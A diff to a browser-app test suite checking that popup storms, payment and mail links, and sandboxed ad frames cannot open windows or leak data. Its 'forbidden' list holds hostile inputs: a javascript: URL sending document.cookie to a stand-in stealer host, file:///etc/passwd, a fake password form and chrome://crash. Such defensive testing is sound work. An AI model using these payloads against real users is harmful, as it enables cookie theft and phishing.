@@ -59,7 +59,7 @@ async function startBlockedSite(): Promise<{ server: Server; port: number; hits:
   return { server, port: (server.address() as AddressInfo).port, hits: () => hits };
 }
 
-/** XDG directories in which a handler that records its address is the default for payment links. */
+/** XDG directories in which a handler that records its address is the default for payment and mail links. */
 async function paymentHandlerEnvironment(): Promise<{
   env: Record<string, string>;
   record: string;
@@ -75,11 +75,11 @@ async function paymentHandlerEnvironment(): Promise<{
   await chmod(script, 0o755);
   await writeFile(
     join(data, "applications", "test-payment.desktop"),
-    `[Desktop Entry]\nType=Application\nName=Test payment app\nExec=${script} %u\nMimeType=x-scheme-handler/alipays;x-scheme-handler/alipay;\n`,
+    `[Desktop Entry]\nType=Application\nName=Test payment app\nExec=${script} %u\nMimeType=x-scheme-handler/alipays;x-scheme-handler/alipay;x-scheme-handler/mailto;\n`,
   );
   await writeFile(
     join(config, "mimeapps.list"),
-    "[Default Applications]\nx-scheme-handler/alipays=test-payment.desktop\nx-scheme-handler/alipay=test-payment.desktop\n",
+    "[Default Applications]\nx-scheme-handler/alipays=test-payment.desktop\nx-scheme-handler/alipay=test-payment.desktop\nx-scheme-handler/mailto=test-payment.desktop\n",
   );
   const env = {
     XDG_DATA_HOME: data,
@@ -497,7 +497,10 @@ describe("the app in a window, from its start", {
     const pages: Parameters<typeof startSite>[0] = {
       "/": page(`<a class="c" href="/next">next</a>`),
       "/next": page("next"),
-      "/storm": page(`<script>for (let i = 0; i < 10; i++) window.open('/shown?' + i);</script>`),
+      "/storm": page(
+        `<button class="c" onclick="for (let i = 0; i < 10; i++) window.open('/shown?' + i)">storm</button>
+        <script>for (let i = 0; i < 10; i++) window.open('/unasked?' + i);</script>`,
+      ),
       "/shown": page(
         `<script>setTimeout(() => { location.href = '${BLOCKED}pay'; }, 1000);</script>`,
       ),
@@ -509,12 +512,14 @@ describe("the app in a window, from its start", {
       },
       "/framed": `<!doctype html><body style="margin:0">
         <a href="alipays://in-frame" style="display:block;height:60px">pay here</a>
-        <a target="_top" href="alipays://from-frame" style="display:block;height:60px">pay on top</a></body>`,
+        <a target="_top" href="alipays://from-frame" style="display:block;height:60px">pay on top</a>
+        <button onclick="top.location = 'alipays://from-script'" style="display:block;width:180px;height:60px;margin:0">pay by script</button>
+        <button onclick="top.location = 'mailto:orders@site.example'" style="display:block;width:180px;height:60px;margin:0">mail by script</button></body>`,
     };
     site = await startSite(pages);
     // Another site's frame runs in a process of its own, which the page's session does not cover.
     pages["/frame-host"] = page(
-      `<iframe src="http://other.example:${new URL(site.origin).port}/framed" style="display:block;width:180px;height:120px;border:0"></iframe>`,
+      `<iframe src="http://other.example:${new URL(site.origin).port}/framed" style="display:block;width:180px;height:240px;border:0"></iframe>`,
     );
   });
   after(async () => {
@@ -575,14 +580,30 @@ describe("the app in a window, from its start", {
       );
     }));
 
-  it("keeps a storm of windows from the blocked prefix: the page they show is refused it", () =>
-    withApp(`${site.origin}/storm`, async (app) => {
+  it("keeps a storm of windows to what the engine allows, and from the blocked prefix", () =>
+    withApp(`${site.origin}/storm`, async (app, window) => {
+      await app.waitForLog(`Page finished loading: ${site.origin}/storm`);
+      await window.click(90, row(0));
       await app.waitForLog(`blocking navigation to ${BLOCKED}pay`, 20_000);
       await app.evaluate("location.hash = 'after'");
       await app.waitForLog(/^url change to .*#after$/);
       assert.equal(blocked.hits(), 0, "the blocked site was reached");
       assert.ok(!app.log.messages.includes(`allowing navigation to ${BLOCKED}pay`));
       assert.equal((await desktop.engineWindows()).length, 1);
+      // The windows asked for without the user's activation never opened; of the click's, the
+      // engine opened those its rule lets one activation open, each presented once.
+      const presented = presentedSince(app, 0);
+      assert.deepEqual(
+        presented.filter((address) => address.includes("/unasked")),
+        [],
+      );
+      const shown = presented.filter((address) => address.includes("/shown"));
+      assert.ok(shown.length >= 1, "no window of the click's was shown");
+      assert.equal(new Set(shown).size, shown.length, "a window was presented twice");
+      assert.deepEqual(
+        site.seen.filter((request) => request.path.startsWith("/unasked")),
+        [],
+      );
     }));
 
   it("finishes a page whose image asks for a password, with no sign-in dialog and no credentials sent", () =>
@@ -599,6 +620,13 @@ describe("the app in a window, from its start", {
     // The frame's own navigation: not presented, as no sub-frame navigation is.
     ["inside another site's frame", 0, []],
     ["of another site's frame, aimed at the top frame", 1, ["alipays://from-frame"]],
+    ["that another site's frame sends the top frame to by script", 2, ["alipays://from-script"]],
+    // The engine would launch a mail link's handler without asking.
+    [
+      "for mail that another site's frame sends the top frame to by script",
+      3,
+      ["mailto:orders@site.example"],
+    ],
   ];
   for (const [name, link, handedOff] of payments) {
     it(`never lets the engine prompt for or launch a payment link ${name}`, () =>
@@ -638,4 +666,268 @@ describe("the app in a window, from its start", {
     assert.equal(existsSync(handler.record), false, "the engine launched the handler itself");
     assert.deepEqual(await desktop.engineWindows(), []);
   });
+});
+
+/** Addresses that a page must never get shown in the view through a window of its own. */
+const forbidden = (stealer: string) => [
+  `javascript:void(fetch('${stealer}steal?c='+document.cookie))`,
+  "file:///etc/passwd",
+  "data:text/html,<form><input name=password placeholder='Sign in again'></form>",
+  "chrome://settings",
+  "chrome://version",
+  "devtools://devtools/bundled/inspector.html?ws=127.0.0.1:9/devtools/page/x",
+  "chrome://hang",
+  "chrome://crash",
+];
+
+describe("the app in a window, as pages ask for new windows", {
+  skip: hasXSession ? false : "the X tools are missing",
+}, () => {
+  let desktop: XSession;
+  let site: Awaited<ReturnType<typeof startSite>>;
+  let stealer: Awaited<ReturnType<typeof startBlockedSite>>;
+  let app: RunningApp;
+  let window: AppWindow;
+  let externalApps: FakeExternalApps;
+  let other = "";
+  const stealerAddress = "https://ad.example/";
+
+  before(async () => {
+    desktop = await startXSession();
+    stealer = await startBlockedSite();
+    const pages: Parameters<typeof startSite>[0] = {
+      "/posted": page("posted"),
+      "/got": page("got"),
+      "/later": page("later"),
+      "/next": page("next"),
+    };
+    site = await startSite(pages);
+    const port = new URL(site.origin).port;
+    // No port of its own: the engine upgrades only addresses of the default port to HTTPS.
+    other = "http://other.example";
+    const list = JSON.stringify(forbidden(stealerAddress));
+    // Another site's frames: one sandboxed without popups that opens windows on a timer, one
+    // allowed popups that opens the next address of the list at each click on it.
+    pages["/ad"] = `<!doctype html><script>setTimeout(() => {
+        for (const address of ${list}) try { open(address); } catch {}
+        parent.postMessage("ad done", "*");
+      }, 200);</script>`;
+    pages["/ad-click"] = `<!doctype html><body style="margin:0">
+      <button style="width:180px;height:60px;margin:0">ad</button>
+      <script>
+        // The frame has the focus once clicked: the keys it sees are the page's.
+        addEventListener("keydown", (e) => parent.postMessage("key " + e.key, "*"));
+        let clicks = 0;
+        document.querySelector("button").onclick = () => {
+          open(${list}[clicks++]);
+          parent.postMessage("ad click " + clicks, "*");
+        };
+      </script></body>`;
+    pages["/"] = page(`
+      <form method="post" action="/posted" target="_blank"><input type="hidden" name="note" value="kept body"><button class="c">post</button></form>
+      <form method="get" action="/got" target="_blank"><input type="hidden" name="q" value="1"><button class="c">get</button></form>
+      <button class="c" onclick="const w = window.open(); setTimeout(() => { w.location = '/later'; }, 200)">later</button>
+      <a class="c" href="mailto:orders@site.example?subject=Order">mail</a>
+      <a class="c" href="${other}/next">other host</a>
+      <iframe class="c" sandbox="allow-scripts allow-popups" src="${other}/ad-click"></iframe>
+      <button class="c" onclick="window.open('alipays://platformapi/startapp?from=window')">pay</button>
+      <button class="c" onclick="window.open(window.URL.createObjectURL(new Blob(['<body style=background:rgb(20,40,200)>receipt</body>'], { type: 'text/html' })))">receipt</button>
+      <iframe id="ad" style="width:1px;height:1px;border:0" sandbox="allow-scripts"></iframe>
+      <script>
+        document.cookie = "session=secret";
+        window.record = { keys: [], messages: [] };
+        addEventListener("keydown", (e) => record.keys.push(e.key.toLowerCase()));
+        addEventListener("message", (e) =>
+          e.data.startsWith("key ") ? record.keys.push(e.data.slice(4)) : record.messages.push(e.data));
+      </script>`);
+    externalApps = new FakeExternalApps();
+    app = await startApp({
+      address: `${site.origin}/`,
+      externalApps,
+      windowed: { display: desktop.display },
+      hostMappings: [`ad.example 127.0.0.1:${stealer.port}`, `other.example 127.0.0.1:${port}`],
+    });
+    await app.waitForLog(`Page finished loading: ${site.origin}/`);
+    window = await appWindow(desktop);
+    // Under load the window takes the person's input a while after it shows.
+    await settled();
+  });
+  after(async () => {
+    try {
+      await app?.close();
+      await site?.close();
+      stealer?.server.close();
+    } finally {
+      desktop?.close();
+    }
+  });
+
+  /**
+   * Back on the home page, its record cleared, and the log's length to count from; in a new
+   * document when asked, which has none of the user's activation from earlier clicks.
+   */
+  async function atHome(fresh = false): Promise<number> {
+    if (fresh || (await app.evaluate("location.href")) !== `${site.origin}/`) {
+      await app.evaluate(
+        `window.left = true; location.href = ${JSON.stringify(`${site.origin}/`)}`,
+      );
+      await waitFor(
+        "the home page, in a new document",
+        () => app.evaluate("Boolean(window.record) && !window.left"),
+        (arrived) => arrived === true,
+      );
+    }
+    await app.evaluate("record.keys = []; record.messages = []");
+    return app.log.messages.length;
+  }
+
+  /** Once the page has seen a key typed after the way in: what stays on the desktop. */
+  async function settled() {
+    await waitFor(
+      "the page to see the next key",
+      async () => {
+        await window.key("x");
+        return app.evaluate("window.record?.keys ?? null") as Promise<string[] | null>;
+      },
+      // A page of the site's other than the home page records nothing.
+      (keys) => keys === null || keys.includes("x"),
+    );
+    const { targetInfos } = await app.page.send("Target.getTargets");
+    const pages = targetInfos.filter(
+      (info) => info.type === "page" && info.targetId !== app.page.targetId,
+    );
+    return {
+      windows: await desktop.engineWindows(),
+      pages: pages.length + 1,
+      // A window the engine opened for the page and never sent anywhere stays, hidden and
+      // blank, for the page to send it somewhere yet; none holds anything.
+      shown: pages.map((info) => info.url).filter((url) => url !== "" && url !== "about:blank"),
+      covered: window.covered(),
+    };
+  }
+
+  const requestsOf = (path: string) =>
+    site.seen.filter((request) => request.path === path).map((r) => `${r.method} ${r.body}`);
+
+  const ways: [string, number, string, string, string[]][] = [
+    // name, row clicked, address presented and shown, path the site got, what it got there
+    ["a form that posts to a new window", 0, "/posted", "/posted", ["POST note=kept+body"]],
+    ["a form that gets a new window", 1, "/got?q=1", "/got?q=1", ["GET "]],
+    ["a blank window the page sends somewhere later", 2, "/later", "/later", ["GET "]],
+  ];
+  for (const [name, index, shown, path, received] of ways)
+    it(`shows ${name} in the one view, as the page asked for it`, async () => {
+      const from = await atHome();
+      const before = requestsOf(path).length;
+      await window.click(90, row(index));
+      await app.waitForLog(`Page finished loading: ${site.origin}${shown}`);
+      const after = await settled();
+      assert.deepEqual(presentedSince(app, from), [`${site.origin}${shown}`]);
+      assert.deepEqual(requestsOf(path).slice(before), received);
+      assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
+    });
+
+  it("presents a plain-HTTP link to another host once, as the page asked for it", async () => {
+    const from = await atHome();
+    await window.click(90, row(4));
+    await app.waitForLog(`Page finished loading: ${other}/next`);
+    const after = await settled();
+    assert.deepEqual(presentedSince(app, from), [`${other}/next`]);
+    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
+  });
+
+  it("hands a mail link to the desktop's handler through the delegate, and nothing opens", async () => {
+    const from = await atHome();
+    const calls = externalApps.calls.length;
+    await window.click(90, row(3));
+    const address = "mailto:orders@site.example?subject=Order";
+    await waitFor(
+      "the hand-off",
+      () => externalApps.calls.slice(calls),
+      (made) => made.length === 2,
+    );
+    const after = await settled();
+    assert.deepEqual(externalApps.calls.slice(calls), [`canOpen ${address}`, `open ${address}`]);
+    assert.deepEqual(presentedSince(app, from), [address]);
+    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
+  });
+
+  it("opens nothing for a window the page asks for without the user's activation, and shows no notice of the engine's", async () => {
+    // A click of an earlier test would still count as the user's activation for a few seconds.
+    const from = await atHome(true);
+    await app.evaluate(
+      "setTimeout(() => record.messages.push('unasked ' + (open('/unasked') === null)), 100), undefined",
+    );
+    await waitFor(
+      "the page's attempt",
+      () => app.evaluate("record.messages") as Promise<string[]>,
+      (messages) => messages.includes("unasked true"),
+    );
+    const after = await settled();
+    assert.deepEqual(presentedSince(app, from), []);
+    assert.deepEqual(requestsOf("/unasked"), []);
+    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
+  });
+
+  it("hands a window for a payment address to the payment hand-off only, as a link is", async () => {
+    const from = await atHome();
+    const calls = externalApps.calls.length;
+    const address = "alipays://platformapi/startapp?from=window";
+    await window.click(90, row(6));
+    await waitFor(
+      "the hand-off",
+      () => externalApps.calls.slice(calls),
+      (made) => made.length === 2,
+    );
+    const after = await settled();
+    assert.deepEqual(externalApps.calls.slice(calls), [`canOpen ${address}`, `open ${address}`]);
+    assert.deepEqual(presentedSince(app, from), [address]);
+    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
+  });
+
+  it("shows a window for a blob the page made itself in the one view", async () => {
+    const from = await atHome();
+    await window.click(90, row(7));
+    const [address] = await waitFor(
+      "the blob's presentation",
+      () => presentedSince(app, from),
+      (presented) => presented.length > 0,
+    );
+    assert.match(address ?? "", new RegExp(`^blob:${site.origin}/[0-9a-f-]{36}$`));
+    await app.waitForLog(`Page finished loading: ${address}`);
+    const after = await settled();
+    assert.equal(await app.evaluate("document.body.textContent"), "receipt");
+    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
+  });
+
+  it("lets a sandboxed frame without popups open nothing, of any scheme, from a timer", async () => {
+    const from = await atHome();
+    await app.evaluate(`document.getElementById("ad").src = ${JSON.stringify(`${other}/ad`)}`);
+    await waitFor(
+      "the ad's attempts",
+      () => app.evaluate("record.messages") as Promise<string[]>,
+      (messages) => messages.includes("ad done"),
+    );
+    const after = await settled();
+    assert.deepEqual(presentedSince(app, from), []);
+    assert.equal(stealer.hits(), 0, "the ad's server was reached");
+    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
+    assert.equal(await app.evaluate("location.href"), `${site.origin}/`);
+  });
+
+  for (const [index, address] of forbidden(stealerAddress).entries())
+    it(`never shows ${address.slice(0, 40)} from a frame allowed popups, clicked`, async () => {
+      const from = await atHome();
+      await window.click(90, row(5));
+      await waitFor(
+        "the ad's click",
+        () => app.evaluate("record.messages") as Promise<string[]>,
+        (messages) => messages.includes(`ad click ${index + 1}`),
+      );
+      const after = await settled();
+      assert.deepEqual(presentedSince(app, from), []);
+      assert.equal(stealer.hits(), 0, "the ad's server was reached");
+      assert.deepEqual([after.windows, after.shown, after.covered], [[window.id], [], []]);
+      assert.equal(await app.evaluate("location.href"), `${site.origin}/`);
+    });
 });
